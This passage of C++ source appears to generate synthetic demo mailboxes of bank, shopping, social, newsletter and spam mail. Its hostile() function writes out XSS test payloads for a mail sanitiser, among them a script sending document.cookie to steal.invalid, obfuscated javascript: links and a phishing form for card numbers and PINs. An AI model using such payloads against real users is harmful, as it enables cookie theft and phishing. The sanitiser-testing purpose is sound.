                d.text = "Your monthly statement for " + month + " is attached. Opening balance: "
                    + dollars(r) + ". Closing balance: " + dollars(r) + ".";
                d.attachments.push_back(pdfFile("Statement-" + month + ".pdf", "Lumen Bank statement",
                    { "Period: " + month, "Account ending in " + r.digits(4),
                        "This statement was generated for the "
                        "demo." }));
                break;
            }
            default: {
                const std::string amount = euros(r);
                const Person &payee = somePerson(c);
                d.from = kQuillpay.sender();
                d.subject = "Receipt for your payment to " + payee.fullName();
                d.text = "You paid " + amount + " to " + payee.fullName() + ".\n\nTransaction ID: QP-"
                    + r.upper(10) + "\nNote: shared dinner";
                // Plain text takes the payee's name as it is; in HTML it must pass through
                // escapeMarkup.
                d.html = "<table style=\"font-family:Arial,sans-serif\"><tr><td><h2>Payment sent</h2><p>You "
                         "paid <b>"
                    + amount + "</b> to " + escapeMarkup(payee.fullName()) + ".</p><p>Transaction ID: QP-"
                    + r.upper(10) + "</p></td></tr></table>";
                break;
            }
            }
        } else {
            switch (r.below(3)) {
            case 0: {
                const std::string amount = roubles(r);
                d.from = kKvartalBank.sender();
                d.subject = "Зачисление " + amount;
                d.text = "На ваш счёт *" + r.digits(4) + " зачислено " + amount
                    + "\nОтправитель: " + somePerson(c).fullName();
                break;
            }
            case 1: {
                const std::string amount = roubles(r);
                d.from = kKvartalBank.sender();
                d.subject = "Списание по карте";
                d.text = "Покупка " + amount + ", Полка Маркет. Карта *" + r.digits(4)
                    + "\nДоступно: " + roubles(r);
                break;
            }
            default:
                d.from = kKvartalBank.sender();
                d.subject = "Выписка за " + month;
                d.text = "Здравствуйте!\n\nВо вложении выписка по счёту за " + month + ".\n\nКвартал Банк";
                d.attachments.push_back(pdfFile("Выписка_" + month + ".pdf", "Kvartal Bank account statement",
                    { "Statement period: " + monthName(c.sentAt, false), "Account *" + r.digits(4) }));
                break;
            }
        }
        return d;
    }

    // Purchase confirmations. Where there is an HTML part, it takes number and total from the same
    // variables as the plain text; the wording of the two parts is written twice and has to be
    // changed together.
    Draft order(Context &c)
    {
        Draft d;
        d.category = "purchases";
        Random &r = c.r;
        if (!c.russian) {
            switch (r.below(3)) {
            case 0: {
                const std::string number = r.digits(9);
                const std::string total = dollars(r);
                d.from = kBrightcart.sender();
                d.subject = "Your Brightcart order #" + number + " is confirmed";
                d.text = "Thanks for your order!\n\nOrder #" + number
                    + "\n1 × Ceramic pour-over coffee set\n2 × Linen "
                      "tea towel\n\nTotal: "
                    + total
                    + "\n\nTrack your order: " + trackingLink(r, kBrightcart.site, "order_confirmation");
                d.html = "<div style=\"font-family:Helvetica,Arial,sans-serif;max-width:560px\">"
                         "<h2 style=\"color:#f29900\">Thanks for your order!</h2><p>Order #"
                    + number
                    + "</p>"
                      "<table cellpadding=\"6\" style=\"border-collapse:collapse\">"
                      "<tr><td>1 × Ceramic pour-over coffee set</td></tr><tr><td>2 × Linen tea "
                      "towel</td></tr>"
                      "<tr><td><b>Total: "
                    + total
                    + "</b></td></tr></table>"
                      "<p><a href=\""
                    + trackingLink(r, kBrightcart.site, "order_confirmation")
                    + "\">Track your order</a></p></div>";
                break;
            }
            case 1: {
                const std::string total = pounds(r);
                d.from = kFennel.sender();
                d.subject = "Thank you for your order";
                d.text = "Hello " + c.myFirstName
                    + ",\n\nThank you for shopping with Fennel & Finch. Your order will be "
                      "packed tomorrow.\n\nOrder total: "
                    + total + "\n\nWarm wishes,\nThe Fennel & Finch team";
                break;
            }
            default: {
                const std::string total = euros(r);
                // The booking code has six characters of the upper() alphabet and ties together
                // the mail, the PDF's name and its text.
                const std::string booking = r.upper(6);
                d.from = kVoyago.sender();
                d.subject = "Your e-ticket: Lisbon → Porto";
                d.text = "Booking reference: " + booking + "\nLisbon Oriente → Porto Campanhã, coach 4, seat "
                    + std::to_string(r.between(11, 88)) + "\n\nTotal paid: " + total
                    + "\n\nYour ticket is attached.";
                // Text for the PDF is kept to ASCII: "->" for the arrow, no tilde in the station's
                // name, and "EUR " in place of the three bytes of "€".
                d.attachments.push_back(pdfFile("Ticket-" + booking + ".pdf", "Voyago Rail e-ticket",
                    { "Booking reference: " + booking, "Lisbon Oriente -> Porto Campanha",
                        "Total paid: EUR " + total.substr(3) }));
                break;
            }
            }
        } else {
            const std::string number = r.digits(8);
            const std::string total = roubles(r);
            d.from = kPolka.sender();
            d.subject = "Заказ №" + number + " оформлен";
            d.text = "Спасибо за заказ!\n\nЗаказ №" + number
                + "\n— Чайник электрический, 1 шт.\n— Набор полотенец, 2 шт."
                  "\n\nИтого: "
                + total + "\n\nСтатус заказа: " + trackingLink(r, kPolka.site, "order_created");
            d.html = "<div style=\"font-family:Arial,sans-serif\"><h2>Спасибо за заказ!</h2><p>Заказ №"
                + number
                + "</p><ul><li>Чайник электрический, 1 шт.</li><li>Набор полотенец, 2 "
                  "шт.</li></ul><p><b>Итого: "
                + total + "</b></p><p><a href=\"" + trackingLink(r, kPolka.site, "order_created")
                + "\">Статус заказа</a></p></div>";
        }
        return d;
    }

    Draft shipping(Context &c)
    {
        Draft d;
        d.category = "purchases";
        Random &r = c.r;
        // Drawn ahead of the branch because both languages use it: "PX" and ten characters without
        // I, O, 0 or 1.
        const std::string parcel = "PX" + r.upper(10);
        if (!c.russian) {
            d.from = kParcelyx.sender();
            if (r.chance(0.6)) {
                d.subject = "Your parcel is on its way";
                d.text = "Good news, your parcel " + parcel
                    + " has left our depot and should arrive within 2 working "
                      "days.\n\nTrack it here: "
                    + trackingLink(r, kParcelyx.site, "shipping_update") + "\n\nParcelyx";
            } else {
                d.subject = "Delivered: parcel " + parcel;
                d.text = "Your parcel " + parcel + " was delivered and left with a neighbour.\n\nDetails: "
                    + trackingLink(r, kParcelyx.site, "delivered");
            }
        } else {
            d.from = kBystro.sender();
            d.subject = "Заказ передан в доставку";
            d.text = "Ваш заказ передан курьерской службе. Трек-номер: " + parcel + "\n\nОтследить посылку: "
                + trackingLink(r, kBystro.site, "courier") + "\n\nБыстрая доставка";
        }
        return d;
    }

    // A receipt always comes with a PDF. Its number stands in the subject, the text, the file name
    // and the PDF, so it is drawn once, before the branch.
    Draft receipt(Context &c)
    {
        Draft d;
        d.category = "purchases";
        Random &r = c.r;
        const std::string number = r.digits(7);
        if (!c.russian) {
            const std::string total = dollars(r);
            d.from = kBrightcart.sender();
            d.subject = "Receipt for order #" + number;
            d.text = "Your receipt for order #" + number + " is attached.\n\nAmount charged: " + total
                + "\nPayment method: card ending in " + r.digits(4);
            // substr(1) is enough here, as "$" is one byte: "$47.09" becomes "USD 47.09".
            d.attachments.push_back(pdfFile("Receipt-" + number + ".pdf", "Brightcart receipt",
                { "Order #" + number, "Amount charged: USD " + total.substr(1),
                    "Thank you for shopping with us." }));
        } else {
            const std::string total = roubles(r);
            d.from = kPolka.sender();
            d.subject = "Кассовый чек по заказу №" + number;
            d.text = "Кассовый чек по заказу №" + number + " во вложении.\n\nСумма: " + total;
            d.attachments.push_back(pdfFile(
                "Чек_" + number + ".pdf", "Polka Market receipt", { "Order No. " + number, "Thank you!" }));
        }
        return d;
    }

    // Every notice names one person, so p is drawn ahead of the branches, from the list that fits
    // the language.
    Draft social(Context &c)
    {
        Draft d;
        d.category = "social";
        Random &r = c.r;
        const Person &p = somePerson(c);
        if (!c.russian) {
            switch (r.below(4)) {
            case 0:
                d.from = kFriendloop.sender();
                d.subject = p.fullName() + " commented on your photo";
                d.text = p.fullName() + " commented: \"What a view! Where was this taken?\"\n\nReply: "
                    + kFriendloop.site + "/p/" + r.hex(12) + "?comment=" + r.hex(8);
                break;
            case 1:
                d.from = kFriendloop.sender();
                d.subject = "You have " + std::to_string(r.between(2, 9)) + " new friend suggestions";
                d.text = "People you may know: " + p.fullName()
                    + " and others.\n\nSee all: " + kFriendloop.site + "/suggestions";
                break;
            case 2:
                d.from = kChirpnet.sender();
                d.subject = p.first + " mentioned you";
                d.text = p.fullName() + " mentioned you in a post: \"Great talk today, @" + c.myFirstName
                    + "!\"\n\nView post: " + kChirpnet.site + "/post/" + r.digits(12);
                break;
            default: {
                const std::string day = r.pick(englishDays());
                d.from = kMeetwise.sender();
                d.subject = "Invitation: Design meetup on " + day;
                d.text = p.fullName() + " invited you to \"Design meetup\" on " + day
                    + " at 18:30.\n\nGoing? " + kMeetwise.site + "/e/" + r.hex(10) + "/rsvp";
                // The person's name is escaped for HTML; the day and the links come from fixed
                // text and hex digits and need no escaping.
                d.html = "<div style=\"font-family:Arial,sans-serif\"><h3>Design meetup</h3><p>"
                    + escapeMarkup(p.fullName()) + " invited you. " + day + ", 18:30.</p><p><a href=\""
                    + kMeetwise.site + "/e/" + r.hex(10) + "/rsvp\">Going</a> · <a href=\"" + kMeetwise.site
                    + "/e/" + r.hex(10) + "/decline\">Not going</a></p></div>";
                break;
            }
            }
        } else {
            d.from = kKrug.sender();
            if (r.chance(0.5)) {
                d.subject = p.first + " отметил(а) вас на фото";
                d.text = p.fullName() + " отметил(а) вас на фото «Выходные за городом».\n\nПосмотреть: "
                    + kKrug.site + "/photo/" + r.digits(9);
            } else {
                const auto count = r.between(2, 12);
                d.subject = "У вас " + std::to_string(count) + " новых сообщений";
                d.text
                    = "Вам пишут: " + p.fullName() + " и другие.\n\nОткрыть сообщения: " + kKrug.site + "/im";
            }
        }
        return d;
    }

    // HTML newsletters: an inline banner sent with the message (cid:), remote
    // pictures, tracked links and an open-tracking pixel.
    Draft newsletter(Context &c)
    {
        // An inline picture needs two ends that name the same identifier: an img with "cid:" in
        // the HTML and an attachment with that contentId. Changing one without the other leaves
        // the picture broken.
        Draft d;
        d.category = "newsletters";
        Random &r = c.r;
        // Both are drawn once for the whole mail. The issue number may appear in the subject, the
        // links and the picture's identifier, and user, a made-up subscriber token, has to be the
        // same in all links of one message.
        const std::string issue = std::to_string(r.between(100, 420));
        const std::string user = r.hex(16);
        if (!c.russian) {
            switch (r.below(3)) {
            case 0: {
                const Brand &b = kWeeklyByte;
                // The issue number makes the identifier differ from issue to issue, though the
                // banner itself is the same cached picture.
                const std::string cid = "header-" + issue + "@weeklybyte.example";
                const std::vector<std::string> headlines = { "Why small models are having a moment",
                    "The quiet return of the command line", "Five tools that changed how we write code",
                    "What we learned from a year of remote work" };
                const std::string headline = r.pick(headlines);
                d.from = b.sender();
                d.subject = "The Weekly Byte #" + issue + ": " + headline;
                // The headline goes through escapeMarkup although the present list holds no
                // markup, so new headlines may contain any characters. Ampersands in the link are
                // written as "&amp;", as HTML attributes require. The 1 by 1 image at the end
                // carries the subscriber token.
                d.html
                    = "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>The Weekly Byte</title>"
                      "<style>body{font-family:Georgia,serif;color:#222} a{color:#0b63ce}</style></head>"
                      "<body style=\"margin:0;background:#f4f4f7\"><table width=\"100%\" cellpadding=\"0\" "
                      "cellspacing=\"0\"><tr><td align=\"center\"><table width=\"600\" "
                      "style=\"background:#ffffff\">"
                      "<tr><td><img src=\"cid:"
                    + cid
                    + "\" alt=\"The Weekly Byte\" width=\"600\" height=\"120\"></td></tr>"
                      "<tr><td style=\"padding:24px\"><h1 style=\"font-size:24px\">"
                    + escapeMarkup(headline)
                    + "</h1>"
                      "<p>This week we look at the ideas everyone is talking about, and a few that deserve "
                      "more "
                      "attention.</p><p><img src=\"https://images.weeklybyte.example/issues/"
                    + issue
                    + "/feature.jpg\" alt=\"Feature illustration\" width=\"552\"></p>"
                      "<p>Plus: reader questions, a tool of the week and our favourite long read.</p>"
                      "<p><a href=\""
                    + b.site + "/issues/" + issue
                    + "?utm_source=newsletter&amp;utm_medium=email&amp;"
                      "utm_campaign=issue_"
                    + issue + "&amp;subscriber=" + user
                    + "\">Read the full issue</a></p></td></tr>"
                      "<tr><td style=\"font-size:12px;color:#888;padding:16px\">You receive this because you "
                      "subscribed "
                      "at weeklybyte.example. <a href=\""
                    + b.site + "/unsubscribe?u=" + user
                    + "\">Unsubscribe</a></td></tr>"
                      "</table></td></tr></table><img src=\"https://px.weeklybyte.example/open.gif?u="
                    + user + "\" width=\"1\" height=\"1\" alt=\"\"></body></html>";
                // Some issues come with a plain-text part, some without.
                if (r.chance(0.5))
                    d.text = headline
                        + "\n\nThis week we look at the ideas everyone is talking about.\n\nRead the full "
                          "issue: "
                        + b.site + "/issues/" + issue + "\nUnsubscribe: " + b.site + "/unsubscribe?u=" + user;
                d.attachments.push_back(file("header.png", "image/png", c.files.banner(b), cid));
                break;
            }
            case 1: {
                const Brand &b = kGardenNotes;
                d.from = b.sender();
                const std::vector<std::string> topics
                    = { "Planting garlic before the frost", "Five herbs for a shady balcony",
                          "How to save tomato seeds", "Composting in small spaces" };
                const std::string topic = r.pick(topics);
                d.subject = "Garden Notes: " + topic;
                // The Content-ID is written in angle brackets and another letter case in the HTML.
                d.html = "<html><body style=\"font-family:Verdana,sans-serif;background:#fbfaf5\"><div "
                         "style=\"max-width:560px;"
                         "margin:auto\"><img src=\"cid:&lt;Logo.Main@GardenNotes.example.org&gt;\" "
                         "alt=\"Garden Notes\" "
                         "width=\"160\" height=\"48\"><h2>"
                    + escapeMarkup(topic)
                    + "</h2><p>Hello, fellow gardener! This "
                      "month's notes are short and practical.</p><img "
                      "src=\"https://cdn.gardennotes.example.org/img/"
                    + r.hex(8) + ".jpg\" alt=\"Garden photo\" style=\"width:100%\"><p><a href=\"" + b.site
                    + "/notes/" + r.hex(6) + "?ref=mail\">Read more</a> · <a href=\"" + b.site
                    + "/unsubscribe/" + user + "\">Unsubscribe</a></p></div></body></html>";
                d.text = topic
                    + "\n\nHello, fellow gardener! This month's notes are short and practical.\n\nRead more: "
                    + b.site + "/notes";
                // The contentId here is bare and in lower case, so a reader finds the picture only
                // if it strips the angle brackets and ignores case when comparing.
                d.attachments.push_back(
                    file("logo.png", "image/png", c.files.logo(b), "logo.main@gardennotes.example.org"));
                break;
            }
            default: {
                const Brand &b = kBrightcartDeals;
                const std::string cid = "logo-" + r.hex(6) + "@brightcart.example";
                d.from = b.sender();
                d.subject = "Up to 40% off kitchen favourites this weekend";
                // No text part is set for this mail, so any plain preview has to be derived from
                // the HTML.
                d.html = "<html><body style=\"margin:0;font-family:Arial,sans-serif\"><center><img src=\"cid:"
                    + cid
                    + "\" alt=\"Brightcart\" width=\"160\" height=\"48\"><h1 style=\"color:#f29900\">Weekend "
                      "deals</h1>"
                      "<table><tr><td><img src=\"https://img.brightcart.example/p/"
                    + r.digits(6)
                    + ".jpg\" width=\"180\" alt=\"Kettle\"><br>Kettle — <b>$39.99</b></td><td><img "
                      "src=\"https://img."
                      "brightcart.example/p/"
                    + r.digits(6)
                    + ".jpg\" width=\"180\" alt=\"Knife set\"><br>Knife set — "
                      "<b>$64.00</b></td></tr></table><p><a href=\""
                    + trackingLink(r, b.site, "weekend_deals")
                    + "\">Shop now</a></p><p style=\"font-size:11px;color:#999\"><a href=\"" + b.site
                    + "/email-preferences?u=" + user + "\">Email preferences</a></p></center></body></html>";
                d.attachments.push_back(file("logo.png", "image/png", c.files.logo(b), cid));
                break;
            }
            }
        } else {
            // Six in ten are the travel digest, with HTML only and an inline banner; the others
            // are recipes, with both parts and only a remote picture.
            if (r.chance(0.6)) {
                const Brand &b = kVestnik;
                const std::string cid = "cover-" + issue + "@vestnik-travel.test";
                const std::vector<std::string> places
                    = { "Карелия", "Алтай", "Калининград", "Байкал", "Казань" };
                const std::string place = r.pick(places);
                d.from = b.sender();
                d.subject = "Вестник путешественника №" + issue + ": " + place;
                d.html
                    = "<html><head><meta charset=\"utf-8\"></head><body style=\"font-family:Arial,sans-serif;"
                      "background:#eef5f4\"><div style=\"max-width:600px;margin:auto;background:#fff\"><img "
                      "src=\"cid:"
                    + cid
                    + "\" alt=\"Вестник путешественника\" width=\"600\" height=\"120\"><div "
                      "style=\"padding:20px\">"
                      "<h1>"
                    + place
                    + ": куда поехать этой осенью</h1><p>Маршруты, советы и лучшие места для "
                      "фотографий.</p><img src=\"https://img.vestnik-travel.test/"
                    + r.hex(10) + ".jpg\" alt=\"" + place + "\" width=\"560\"><p><a href=\"" + b.site
                    + "/article/" + r.digits(5) + "?utm_source=mail&amp;utm_campaign=digest_" + issue
                    + "\">Читать полностью</a></p>"
                      "<p style=\"font-size:12px;color:#888\"><a href=\""
                    + b.site + "/unsubscribe?id=" + user
                    + "\">Отписаться от рассылки</a></p></div></div></body></html>";
                d.attachments.push_back(file("cover.png", "image/png", c.files.banner(b), cid));
            } else {
                const Brand &b = kKuhnya;
                const std::vector<std::string> dishes = { "Борщ с пампушками", "Сырники за 15 минут",
                    "Пирог с капустой", "Гречка по-купечески" };
                const std::string dish = r.pick(dishes);
                d.from = b.sender();
                d.subject = "Рецепт недели: " + dish;
                // dish goes into the HTML unescaped, which works because the fixed list holds no
                // markup characters. The same is true of place above; a new entry with "&" or "<"
                // would need escapeMarkup.
                d.html = "<html><body><h2>" + dish + "</h2><p><img src=\"https://cdn.kuhnya.test/recipes/"
                    + r.hex(8) + ".jpg\" alt=\"" + dish
                    + "\" width=\"480\"></p><p>Простой рецепт для всей семьи.</p><p><a href=\"" + b.site
                    + "/recipe/" + r.digits(5) + "\">Открыть рецепт</a></p></body></html>";
                d.text = dish + "\n\nПростой рецепт для всей семьи.\nОткрыть рецепт: " + b.site + "/recipe";
            }
        }
        return d;
    }

    // Plain-text junk. It sets no category, so "primary" stays; placeMessage files it in the spam
    // folder by its Kind.
    Draft spam(Context &c)
    {
        Draft d;
        Random &r = c.r;
        if (!c.russian) {
            d.from = "\"Prize Center\" <winner@prize-center.invalid>";
            d.subject = "Congratulations! You have been selected";
            d.text = "Dear customer, you have been selected to receive a €1,000 gift card. Claim it within "
                     "24 hours: "
                     "https://claim.prize-center.invalid/"
                + r.hex(12);
        } else {
            d.from = "Заработок онлайн <info@easy-money.invalid>";
            d.subject = "Заработок от 100 000 руб. в неделю!";
            d.text = "Без вложений и опыта! Узнайте секрет: https://easy-money.invalid/start?id=" + r.hex(10);
        }
        return d;
    }

    // Mail the owner wrote: from is the mailbox itself, and p is the person written to. The
    // subject is drawn from a short list, while one fixed text for each language serves all
    // subjects.
    Draft sent(Context &c, const std::string &myAddress)
    {
        Draft d;
        Random &r = c.r;
        const Person &p = somePerson(c);
        d.from = myAddress;
        d.cc.clear();
        if (!c.russian) {
            const std::vector<std::string> subjects = { "Re: Lunch on Thursday?", "Re: Project timeline",
                "Photos", "Re: Weekend plans", "Invoice question" };
            d.subject = r.pick(subjects);
            d.text = "Hi " + p.first + ",\n\nSounds good — see you then. I'll bring the documents.\n\nBest,\n"
                + c.myFirstName;
        } else {
            const std::vector<std::string> subjects
                = { "Re: Встреча в пятницу", "Re: Документы для визы", "Отчёт", "Re: Поездка на выходных" };
            d.subject = r.pick(subjects);
            d.text = "Привет, " + p.first + "!\n\nДоговорились, до встречи. Документы захвачу.\n\n"
                + c.myFirstName;
        }
        d.cc.push_back(p.email); // moved to "to" by the caller
        return d;
    }

    // Unfinished mail without a recipient. Four in ten have an empty subject and a sentence that
    // breaks off, the others a list whose third point is empty.
    Draft draftMessage(Context &c, const std::string &myAddress)
    {
        Draft d;
        d.from = myAddress;
        if (c.r.chance(0.4)) {
            d.subject = "";
            d.text = c.russian ? "Напомнить про" : "Remember to ask about";
        } else {
            d.subject = c.russian ? "Идеи для отпуска" : "Ideas for the holiday";
            d.text = c.russian ? "1. Горы\n2. Море\n3. " : "1. Mountains\n2. Seaside\n3. ";
        }
        return d;
    }

    // Messages whose HTML tries what a mail sanitiser must stop: scripts,
    // event handlers, javascript: and other dangerous links, data:text/html
    // images, frames, forms and objects. They exist to be shown safely.
    Draft hostile(int which, Context &c)
    {
        Draft d;
        // Escaped because it goes into the HTML of case 0. Nothing else varies: these messages
        // draw nothing from c.r, so their wording is the same in every seeding.
        const std::string me = escapeMarkup(c.mailbox);
        // One message for each remainder from 0 to 5. hostileCount returns 6 for the larger sizes,
        // so a seventh case needs a change there as well as in the divisor here.
        switch (which % 6) {
        case 0:
            d.from = "\"Account Security\" <security@account-check.invalid>";
            d.subject = "Your account will be suspended";
            // A script element with code, one with a remote source, a javascript: link and an
            // onclick handler. The text part repeats only the words of the message, so both ways
            // of showing the mail can be compared.
            d.html
                = "<html><head><script>document.location='https://steal.invalid/?c='+document.cookie</script>"
                  "</head><body><p>Dear "
                + me
                + ",</p><p>We detected unusual activity. "
                  "<a href=\"javascript:alert('pwned')\">Verify your account</a> within 24 hours.</p>"
                  "<div onclick=\"fetch('https://steal.invalid/'+document.cookie)\">Click anywhere to "
                  "continue</div>"
                  "<script src=\"https://steal.invalid/payload.js\"></script></body></html>";
            d.text = "We detected unusual activity. Verify your account within 24 hours.";
            break;
        case 1:
            d.from = "Billing <billing@invoices-now.invalid>";
            d.subject = "Invoice #88231 overdue";
            // Three spellings of one scheme: mixed case, a leading space, and the first letter as
            // a character reference. A filter has to decode and normalise a link before it tests
            // the scheme, or it will not recognise these. There is no text part to fall back on.
            d.html = "<body onload=\"alert('loaded')\"><h3>Invoice overdue</h3>"
                     "<img src=\"https://invoices-now.invalid/x.png\" onerror=\"eval(atob('YWxlcnQoMSk='))\" "
                     "alt=\"logo\">"
                     "<p>Amount due: $1,240.00</p><a "
                     "href=\"JaVaScRiPt:void(document.body.innerHTML='')\">Pay now</a>"
                     " <a href=\" javascript:alert(2)\">Details</a> <a "
                     "href=\"&#106;avascript:alert(3)\">Dispute</a></body>";
            break;
        case 2:
            d.from = "Розыгрыш призов <prize@lucky-draw.invalid>";
            d.subject = "Вы выиграли приз!";
            // An image whose data: URL is of type text/html, a frame, and a form that posts to
            // another site. Removing the form tag alone would leave the card and PIN fields on
            // show.
            d.html
                = "<div><h2>Поздравляем!</h2><p>Вы выиграли смартфон. Заполните форму:</p>"
                  "<img src=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgnZGF0YScpPC9zY3JpcHQ+\" alt=\"приз\">"
                  "<iframe src=\"https://lucky-draw.invalid/form\" width=\"400\" height=\"300\"></iframe>"
                  "<form action=\"https://lucky-draw.invalid/collect\" method=\"post\"><input name=\"card\" "
                  "placeholder=\"Номер карты\"><input type=\"password\" "
                  "name=\"pin\"><button>Получить</button></form></div>";
            d.text = "Поздравляем! Вы выиграли смартфон.";
            break;
        case 3:
            d.from = "\"Docs Share\" <share@docs-share.invalid>";
            d.subject = "Shared document: Q3 plan";
            // Elements that act without a click: the refresh leaves the page at once, base changes
            // where relative links lead, and object, embed and svg can bring in active content.
            // One ordinary https link stands among them, so it also shows whether plain links
            // survive.
            d.html = "<html><head><meta http-equiv=\"refresh\" "
                     "content=\"0;url=https://docs-share.invalid/login\">"
                     "<base href=\"https://docs-share.invalid/\"></head><body><p>A document was shared with "
                     "you.</p>"
                     "<object data=\"https://docs-share.invalid/doc.swf\" "
                     "type=\"application/x-shockwave-flash\"></object>"
                     "<embed src=\"https://docs-share.invalid/doc.swf\"><svg onload=\"alert('svg')\"><circle "
                     "r=\"10\"/></svg>"
                     "<a href=\"file:///etc/passwd\">Open locally</a> <a "
                     "href=\"https://docs-share.invalid/open\">Open</a>"
                     "</body></html>";
            break;
        case 4:
            d.from = "IT Helpdesk <helpdesk@it-support.invalid>";
            d.subject = "Mailbox quota exceeded";
            // Here the active parts sit where a filter that looks only at script elements and href
            // would miss them: a linked stylesheet, url() and behavior in CSS, srcset and a hover
            // handler. A vbscript: link joins them.
            d.html
                = "<html><head><link rel=\"stylesheet\" href=\"https://it-support.invalid/x.css\"><style>"
                  "body{background:url(javascript:alert('css'))} .x{behavior:url(x.htc)}</style></head><body>"
                  "<p>Your mailbox is full.</p><p><a href=\"vbscript:msgbox('hi')\">Increase quota</a></p>"
                  "<img src=\"x\" srcset=\"javascript:alert(4) 1x\" alt=\"\"><p style=\"color:red\" "
                  "onmouseover=\"alert('hover')\">Hover for details</p></body></html>";
            d.text = "Your mailbox is full.";
            break;
        default:
            d.from = "\"Weekly Offers\" <offers@tricky-markup.invalid>";
            d.subject = "This week's offers";
            // Markup that changes when it is cleaned by cutting text: taking "<script>" out of
            // "<scr<script>ipt>" leaves a new "<script>". The first link has a tab inside the
            // scheme, which browsers drop when they read a URL, and the img in the textarea is
            // mere text only while that element is kept.
            d.html = "<div><scr<script>ipt>alert('nested')</scr</script>ipt><p>Great offers inside!</p>"
                     "<a href=\"java&#x09;script:alert(5)\">See offers</a><img "
                     "src=\"https://tricky-markup.invalid/a.png\" "
                     "onload=\"alert(6)\"><a "
                     "href=\"data:text/html,&lt;script&gt;alert(7)&lt;/script&gt;\">Preview</a>"
                     "<textarea><img src=x onerror=alert(8)></textarea></div>";
            break;
        }
        return d;
    }

    // ---- The plan of a seeding --------------------------------------------------

    enum class Kind
    {
        // A new kind needs a case in generate, or it ends up as personMessage, and a weight in
        // receivedKinds or pickKind, or it is never drawn. Hostile has no weight, because the slot
        // decides it.
        Person,
        PersonFiles,
        SecurityCode,
        SecurityAlert,
        Finance,
        Order,
        Shipping,
        Receipt,
        Social,
        Newsletter,
        Spam,
        Sent,
        Draft,
        Hostile
    };

    struct Weighted
    {
        Kind kind;
        // Relative to the sum of the weights in its list; they need not add up to 100.
        int weight;
    };

    const std::vector<Weighted> &receivedKinds()
    {
        // The weights add up to 94, so a newsletter comes up in 20 of 94 draws.
        static const std::vector<Weighted> kinds = { { Kind::Person, 22 }, { Kind::PersonFiles, 8 },
            { Kind::SecurityCode, 5 }, { Kind::SecurityAlert, 3 }, { Kind::Finance, 10 }, { Kind::Order, 6 },
            { Kind::Shipping, 5 }, { Kind::Receipt, 3 }, { Kind::Social, 12 }, { Kind::Newsletter, 20 } };
        return kinds;
    }

    // withOwnMail adds spam, sent mail and drafts, which raises the total from 94 to 105.
    // demoArrival passes false, so an arrival is always one of the received kinds.
    Kind pickKind(Random &r, bool withOwnMail)
    {
        std::vector<Weighted> kinds = receivedKinds();
        if (withOwnMail) {
            kinds.push_back({ Kind::Spam, 3 });
            kinds.push_back({ Kind::Sent, 7 });
            kinds.push_back({ Kind::Draft, 1 });
        }
        int total = 0;
        for (const Weighted &k : kinds)
            total += k.weight;
        // The roll walks along the list and gives up each weight it passes: 25 is not below 22,
        // becomes 3, and 3 is below 8, so PersonFiles. A kind is always found before the list
        // ends, because the roll starts below the total.
        auto roll = static_cast<int>(r.below(static_cast<std::uint64_t>(total)));
        for (const Weighted &k : kinds) {
            if (roll < k.weight)
                return k.kind;
            roll -= k.weight;
        }
        return Kind::Person;
    }

    // The starting chance that a message is still unread; placeMessage then adjusts it for age and
    // folder. 0.0 and 1.0 are exact ends, as unit() is never negative and never reaches 1.
    double unreadChance(Kind kind)
    {
        switch (kind) {
        case Kind::Newsletter:
            return 0.5;
        case Kind::Social:
            return 0.4;
        case Kind::Spam:
            return 0.85;
        case Kind::SecurityAlert:
            return 0.3;
        case Kind::Hostile:
            return 1.0;
        case Kind::Sent:
        case Kind::Draft:
            return 0.0;
        case Kind::PersonFiles:
        case Kind::Order:
        case Kind::Shipping:
        case Kind::Receipt:
            return 0.2;
        default:
            return 0.15;
        }
    }

    // hostileIndex matters for Kind::Hostile alone, so -1 will do for other kinds. myAddress is
    // used just for mail the owner wrote.
    Draft generate(Kind kind, Context &c, const std::string &myAddress, int hostileIndex)
    {
        switch (kind) {
        case Kind::Person:
            return personMessage(c);
        case Kind::PersonFiles:
            return personWithFiles(c);
        case Kind::SecurityCode:
            return securityCode(c);
        case Kind::SecurityAlert:
            return securityAlert(c);
        case Kind::Finance:
            return finance(c);
        case Kind::Order:
            return order(c);
        case Kind::Shipping:
            return shipping(c);
        case Kind::Receipt:
            return receipt(c);
        case Kind::Social:
            return social(c);
        case Kind::Newsletter:
            return newsletter(c);
        case Kind::Spam:
            return spam(c);
        case Kind::Sent:
            return sent(c, myAddress);
        case Kind::Draft:
            return draftMessage(c, myAddress);
        case Kind::Hostile:
            return hostile(hostileIndex, c);
        }
        return personMessage(c);
    }

    // How one mailbox is set up and what mail it gets. setup goes to the store; the other fields
    // steer only the generator.
    struct MailboxPlan
    {
        MailboxSetup setup;
        int weight = 1; // share of the messages
        double russianShare = 0;
        std::string ownerName; // how people greet the owner in English mail and how the owner signs it
        std::string ownerNameRussian; // the same in Russian mail
        // Either "receipts" or "projects". With any other text, or none, the custom folder gets no
        // generated mail.
        std::string customFolderUse; // which mail goes to the first folder without a role
    };

    std::vector<MailboxPlan> mailboxPlans(DemoMailSize size)
    {
        std::vector<MailboxPlan> plans;
        if (size == DemoMailSize::Small) {
            MailboxPlan outlook;
            outlook.setup = { "sam.taylor@example.org", "Sam Taylor", "outlook", "", "", "ok", std::nullopt,
                true,
                { { "Inbox", "inbox" }, { "Sent Items", "sent" }, { "Drafts", "drafts" },
                    { "Archive", "archive" }, { "Junk Email", "spam" }, { "Deleted Items", "trash" } } };
            // As the only plan it gets all the mail, whatever its weight, as long as that is
            // positive.
            outlook.weight = 1;
            outlook.russianShare = 0.1;
            outlook.ownerName = "Sam";
            outlook.ownerNameRussian = "Сэм";
            plans.push_back(outlook);
            return plans;
        }
        MailboxPlan gmail;
        gmail.setup = { "alex.morgan@example.com", "Alex Morgan", "gmail", "", "", "ok", std::nullopt, true,
            { { "Inbox", "inbox" }, { "Starred", "starred" }, { "Sent", "sent" }, { "Drafts", "drafts" },
                { "Archive", "archive" }, { "Spam", "spam" }, { "Trash", "trash" }, { "Receipts", "" } } };
        // The three weights, 48, 33 and 19, add up to 100 and so read as percentages; seedDemoMail
        // sums them itself, so other totals work too.
        gmail.weight = 48;
        gmail.russianShare = 0.15;
        gmail.ownerName = "Alex";
        gmail.ownerNameRussian = "Алекс";
        gmail.customFolderUse = "receipts";

        MailboxPlan yandex;
        // Folder names are for display and may be in any language; placeMessage finds its folders
        // by the role in the second place.
        yandex.setup
            = { "a.morozov@example.net", "Алексей Морозов", "yandex", "", "", "ok", std::nullopt, true,
